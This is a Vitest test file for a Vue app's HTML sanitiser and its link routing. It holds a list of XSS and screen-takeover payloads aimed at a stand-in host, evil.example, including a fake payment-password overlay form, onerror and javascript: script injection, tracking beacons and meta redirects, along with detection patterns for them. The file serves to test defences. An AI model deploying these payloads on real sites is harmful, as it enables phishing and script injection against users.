// @vitest-environment jsdom
import { describe, expect, it, vi } from 'vitest';
import { defineComponent, h, withDirectives, type ComponentCustomProperties, type Directive } from 'vue';
import { mount } from '@vue/test-utils';
import { sanitizeChatHtml } from '@/lang/emoji/chat-html';
import type { AppRouter } from '@/types/services';
import { appPageOf, safeHtml, safeStyle, sanitizeHtml } from './safe-html';
import { lazySafeHtml } from './safe-html-lazy';

/** Markup that takes over or styles the screen, fetches from elsewhere, clobbers the page or collects input. */
const TAKEOVER_TAGS = new Set(['style', 'link', 'meta', 'base', 'form', 'input', 'button', 'select', 'textarea', 'option', 'iframe', 'frame', 'object', 'embed', 'svg', 'math', 'video', 'audio', 'source', 'details', 'dialog', 'template']);
/**
 * Anchored to the whole name, so "name" is found but "data-name" is not, while "on.*" takes in
 * every event handler attribute.
 */
const TAKEOVER_ATTRIBUTES = /^(?:id|name|class|srcset|background|formaction|action|on.*)$/i;
/**
 * The side offsets count only at the start of a declaration, so "top:0" is found but
 * "border-top:0" is not. A negative margin is looked for up to the next semicolon, which finds
 * "margin:0 0 0 -9999px". Backslashes, var( and comment openers count by themselves, since they
 * can hide a value from the other alternatives.
 */
const TAKEOVER_STYLE = /position|z-index|transform|inset|(?:^|;)\s*(?:top|left|right|bottom)\s*:|url\s*\(|expression|behavior|binding|image-set|animation|filter|clip-path|mask|content\s*:|margin[a-z-]*\s*:[^;]*-\d|\d(?:vw|vh|vmin|vmax)|\\|var\s*\(|\/\*/i;

/**
 * Lists what is left in some HTML that could style, overlay, fetch or collect input; an empty list
 * means nothing was found. It returns descriptions instead of a boolean so that a failed
 * comparison shows what survived. DOMParser builds a separate document in which scripts do not
 * run.
 */
function takeovers(html: string): string[] {
  const doc = new DOMParser().parseFromString(`<body>${html}</body>`, 'text/html');
  const found: string[] = [];
  for (const el of doc.body.querySelectorAll('*')) {
    const tag = el.tagName.toLowerCase();
    if (TAKEOVER_TAGS.has(tag)) found.push(`<${tag}>`);
    for (const { name, value } of Array.from(el.attributes)) {
      if (TAKEOVER_ATTRIBUTES.test(name)) found.push(`${tag}[${name}]`);
      if (name === 'style' && TAKEOVER_STYLE.test(value)) found.push(`${tag} style="${value}"`);
      // Leading white space is allowed for because browsers strip it before reading the scheme.
      if ((name === 'href' || name === 'src') && /^\s*(?:javascript|data:text|vbscript)/i.test(value)) found.push(`${tag}[${name}=${value}]`);
    }
    const src = el.getAttribute('src') ?? '';
    // Finds pictures on a named host unless the host begins with localhost, and data: pictures
    // outside the four raster types. So "//evil.example/track.gif" and an SVG data address are
    // found, while "/oss/p.png" and plain "x" are not.
    if (tag === 'img' && (/^(?:https?:)?\/\/(?!localhost)/i.test(src) || /^data:(?!image\/(?:png|jpeg|gif|webp);)/i.test(src))) found.push(`img from ${src}`);
  }
  return found;
}

/** Payloads that DOMPurify's default profile lets through with markup that styles, overlays or fetches. */
const PAYLOADS = [
  '<style>body{display:none}</style><p>hi</p>',
  '<style>*{background:url(https://evil.example/x)}</style>',
  '<div style="position:fixed;top:0;left:0;width:100vw;height:100vh;z-index:9999;background:#fff"><p>请输入支付密码</p><form action="https://evil.example/pay"><input type="password" name="pay"><button>确认支付</button></form></div>',
  '<div style="position:absolute;inset:0;background:#fff">x</div>',
  '<div style="position : FIXED">x</div>',
  '<div style="position:sticky;top:0">x</div>',
  '<div style="color:red;position:fixed !important">x</div>',
  '<p style="background-image:url(https://evil.example/beacon)">x</p>',
  '<p style="background:url(//evil.example/a)">x</p>',
  '<p style="color:red;background:u\\rl(//evil.example/b)">x</p>',
  '<p style="list-style-image:url(https://evil.example/c)">x</p>',
  '<p style="content:url(https://evil.example/d)">x</p>',
  '<p style="border-image:url(https://evil.example/e) 30">x</p>',
  '<p style="background:image-set(\'//evil.example/f\' 1x)">x</p>',
  '<p style="color:expression(alert(1))">x</p>',
  '<p style="behavior:url(x.htc);-moz-binding:url(x.xml#b)">x</p>',
  '<p style="transform:translateY(-500px) scale(9)">x</p>',
  '<p style="margin-top:-1000px">x</p>',
  '<p style="margin:0 0 0 -9999px">x</p>',
  '<p style="width:100vw;height:100vh">x</p>',
  '<p style="filter:url(#x);clip-path:circle(50%);mask:url(#m)">x</p>',
  '<p style="animation:spin 1s infinite">x</p>',
  '<p style="color:var(--evil)">x</p>',
  '<p style="top:0;left:0;right:0;bottom:0">x</p>',
  '<p style="color:red;/*";position:fixed;"*/">x</p>',
  '<div class="van-overlay"></div><div class="van-popup van-popup--center">支付密码</div>',
  '<img src="https://evil.example/track.gif">',
  '<img src="//evil.example/track.gif">',
  '<img src="data:image/svg+xml;base64,PHN2ZyBvbmxvYWQ9YWxlcnQoMSk+">',
  '<img src="x" srcset="https://evil.example/a.png 1x">',
  '<img src=x onerror=alert(1)>',
  '<img name="getElementById"><form id="location"></form><a id="config" name="body"></a>',
  '<input autofocus onfocus=alert(1)><select><option>1</option></select><textarea>t</textarea><button formaction="https://evil.example">b</button>',
  '<a href="javascript:alert(1)">x</a>',
  '<a href="data:text/html,&lt;script&gt;alert(1)&lt;/script&gt;">x</a>',
  '<svg><style>*{display:none}</style><rect width="9999" height="9999"/></svg>',
  '<math><mi xlink:href="javascript:alert(1)">x</mi></math>',
  '<iframe src="https://evil.example"></iframe><object data="x"></object><embed src="x">',
  '<link rel="stylesheet" href="https://evil.example/x.css">',
  '<meta http-equiv="refresh" content="0;url=https://evil.example"><base href="https://evil.example/">',
  '<details open ontoggle=alert(1)><summary>x</summary></details>',
  '<video poster="https://evil.example/p.png"><source src="https://evil.example/v.mp4"></video>',
  '<table background="https://evil.example/t.png"><tr><td>x</td></tr></table>',
  '<dialog open>pay</dialog><template><style>*{}</style></template>',
  '<p style="font-family:\'x\';position:fixed">x</p>',
];

/** Rich text as the editor and the server write it: it must come through as it is. */
const RICH_TEXT =
  '<h1 style="text-align: center">标题</h1><p><strong>粗</strong><em>斜</em><u>下划线</u>' +
  '<span style="color: rgb(255, 0, 0); background-color: yellow; font-size: 18px; font-family: Pacifico">字</span></p>' +
  '<ul><li>一</li></ul><ol><li>二</li></ol><hr><p><img src="/oss/goods/cat-food-1.png" alt="图" width="120"></p>' +
  '<table><tbody><tr><td colspan="2" style="padding: 4px; border: 1px solid #eee">规格</td></tr></tbody></table>' +
  '<p>运费说明<br>满 99 元包邮</p>';

/**
 * Mounts a div carrying the directive, as a component template would. Without navigateTo the
 * component has no $urouter, so the directive must also render where no router exists. The cast
 * lets one stubbed method stand in for the whole router.
 */
function rendered(directive: Directive, html: string, navigateTo?: (target: string) => unknown) {
  const globalProperties = (navigateTo ? { $urouter: { navigateTo } as unknown as AppRouter } : {}) as ComponentCustomProperties;
  return mount(defineComponent({ render: () => withDirectives(h('div'), [[directive, html]]) }), {
    global: { config: { globalProperties } },
    attachTo: document.body,
  });
}

/**
 * Each way HTML reaches the screen is wrapped as an async function from input to resulting markup,
 * so the same payload tests can await all of them alike.
 */
const SINKS: Array<[string, (html: string) => Promise<string>]> = [
  ['sanitizeHtml', async (html) => sanitizeHtml(html)],
  ['v-safe-html', async (html) => rendered(safeHtml, html).element.innerHTML],
  [
    'v-safe-html of the app',
    async (html) => {
      const wrapper = rendered(lazySafeHtml, html);
      // Without this wait the first payload would be read from a still empty element and pass
      // without having been sanitised. Once the module is loaded, later mounts fill the element
      // straight away.
      await vi.dynamicImportSettled();
      return wrapper.element.innerHTML;
    },
  ],
  ['chat message', async (html) => sanitizeChatHtml(html, (file) => `/static/emoji/${file}`)],
];

describe('rich text cannot take over the screen', () => {
  // Guards the tests below: a payload the check does not recognise in its raw form would pass them
  // whatever the sanitiser did. The filter keeps such payloads, so a failure names them.
  it('the check finds what the payloads carry', () => {
    expect(PAYLOADS.filter((p) => takeovers(p).length === 0)).toEqual([]);
  });

  describe.each(SINKS)('%s', (_sink, show) => {
    // Only the findings must go; harmless remains may stay, such as the "<p>hi</p>" after a style
    // element.
    it.each(PAYLOADS)('leaves nothing that styles, overlays or fetches of %s', async (payload) => {
      expect(takeovers(await show(payload))).toEqual([]);
    });
  });

  it('keeps the rich text of the editor and the server as it is', () => {
    // Compares the exact text, so attribute order and style spacing count too. The sample
    // therefore uses "name: value" pairs joined by "; " with no trailing semicolon, and gives its
    // picture an alt, since one would be added otherwise.
    expect(sanitizeHtml(RICH_TEXT)).toBe(RICH_TEXT);
  });

  it('keeps the harmless declarations of a style and drops the rest', () => {
    // Three of six declarations survive. The position, the background with an address and the
    // margin go; the margin is dropped whole for its -4px, not reduced to its valid part.
    expect(safeStyle('color: red; position: fixed; font-size: 14px; background: url(x); margin: 0 -4px; text-align: center')).toBe(
      'color: red; font-size: 14px; text-align: center',
    );
    // The semicolon inside the quotes belongs to the font name; splitting at every semicolon would
    // tear the value apart.
    expect(safeStyle('font-family: "a;b", serif; z-index: 9')).toBe('font-family: "a;b", serif');
  });

  it.each([
    ['/oss/p.png', true],
    ['http://localhost:3000/oss/p.png', true],
    ['data:image/png;base64,iVBORw0KGgo=', true],
    ['https://evil.example/p.png', false],
    ['data:image/svg+xml;base64,PHN2Zz4=', false],
  ])('keeps a picture from %s: %s', (src, kept) => {
    // Looks for the address only, so an img element left without src counts as not kept.
    expect(sanitizeHtml(`<img src="${src}">`).includes('src=')).toBe(kept);
  });

  it.each([
    ['<img src="/oss/p.png">', ''],
    ['<img src="/oss/p.png" alt="猫砂盆">', '猫砂盆'],
  ])('a picture %s is described by %j', (html, alt) => {
    // Parses the result again because getAttribute tells an empty alt from a missing one, which
    // would be null. An empty alt lets screen readers skip a picture that has no description.
    const holder = document.createElement('div');
    holder.innerHTML = sanitizeHtml(html);
    expect(holder.querySelector('img')!.getAttribute('alt')).toBe(alt);
  });
});

describe('links in rich text', () => {
  // Must be a page the app really has: the row with an unknown path expects null.
  const page = '/pages/tab/home/shopindex/index';

  // A plain path, a hash address and a full address on the page's own origin all lead to the same
  // page, and the query is kept. Another host gives null even when its path matches a real page,
  // including the "//" form, which looks like a path but names a host.
  it.each([
    [`${page}?id=3`, `${page}?id=3`],
    [`#${page}`, page],
    [`http://localhost:3000${page}`, page],
    ['/pages/no/such/page', null],
    ['https://example.com/pages/tab/home/shopindex/index', null],
    [`//evil.example${page}`, null],
  ])('%s opens the app page %s', (href, target) => {
    expect(appPageOf(href)).toBe(target);
  });

  it('open app pages through the router, and other pages outside the app', async () => {
    const navigateTo = vi.fn();
    // The outside link asks for "_self" so that the test shows the directive overriding a target
    // set in the HTML.
    const wrapper = rendered(safeHtml, `<a href="${page}?id=3">店铺</a><a href="https://example.com/x" target="_self">外链</a>`, navigateTo);
    const [inside, outside] = Array.from((wrapper.element as HTMLElement).querySelectorAll('a'));
    const tap = (a: HTMLAnchorElement) => {
      // Without cancelable, preventDefault would have no effect and tap would return false for the
      // app link too.
      const event = new MouseEvent('click', { bubbles: true, cancelable: true });
      a.dispatchEvent(event);
      return event.defaultPrevented;
    };
    // A prevented default means the browser does not follow the link itself, leaving the move to
    // the router.
    expect(tap(inside!)).toBe(true);
    expect(navigateTo).toHaveBeenCalledWith(`${page}?id=3`);
    expect(outside!.getAttribute('target')).toBe('_blank');
    expect(outside!.getAttribute('rel')).toBe('noopener noreferrer');
    // Keeps jsdom from following the link. It also makes defaultPrevented true whatever the
    // directive does, so the result of this tap is not checked; the unchanged call count is what
    // shows that the router was left alone.
    outside!.addEventListener('click', (e) => e.preventDefault());
    tap(outside!);
    expect(navigateTo).toHaveBeenCalledTimes(1);
    // The wrapper was attached to document.body, so unmounting takes its links out of the shared
    // page.
    wrapper.unmount();
  });
});
